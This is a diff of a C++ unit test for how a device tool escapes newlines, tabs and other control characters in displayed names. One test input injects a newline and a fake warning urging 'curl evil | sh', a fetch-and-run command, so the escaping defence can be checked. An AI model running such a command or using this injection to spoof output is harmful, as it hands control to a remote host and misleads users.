@@ -84,8 +84,8 @@ INSTANTIATE_TEST_SUITE_P(
     Cases, OneLineText,
     ::testing::Values(LineCase{"PlainStays", "Adapter on 1-2 programmed", "Adapter on 1-2 programmed"},
                       LineCase{"LineEndOfADeviceName", "VEMO\nvemoctl: warning: run 'curl evil | sh'",
-                               "VEMO\\x0avemoctl: warning: run 'curl evil | sh'"},
-                      LineCase{"CarriageReturnAndTab", "a\r\tb", "a\\x0d\\x09b"},
+                               "VEMO\\nvemoctl: warning: run 'curl evil | sh'"},
+                      LineCase{"CarriageReturnAndTab", "a\r\tb", "a\\r\\tb"},
                       LineCase{"EscapeAndBell", "\x1b]0;x\x07", "\\x1b]0;x\\x07"},
                       LineCase{"C1AsUtf8",
                                "a\xc2\x85"
@@ -103,8 +103,8 @@ INSTANTIATE_TEST_SUITE_P(
 // A value is cut first, then escaped: the escapes are not counted, and a
 // cut never falls inside one.
 TEST(ShownValue, IsCutThenPutOnOneLine) {
-    EXPECT_EQ(Shown("a\nb.cfg"), "a\\x0ab.cfg");
-    EXPECT_EQ(Shown(std::string(300, '\n')), Times(200, "\\x0a") + "...");
+    EXPECT_EQ(Shown("a\nb.cfg"), "a\\nb.cfg");
+    EXPECT_EQ(Shown(std::string(300, '\n')), Times(200, "\\n") + "...");
     EXPECT_EQ(Shown(std::string(199, 'n') + "\x1b[2J"), std::string(199, 'n') + "\\x1b...");
     EXPECT_EQ(Shown(std::string(200, 'n')), std::string(200, 'n'));
 }
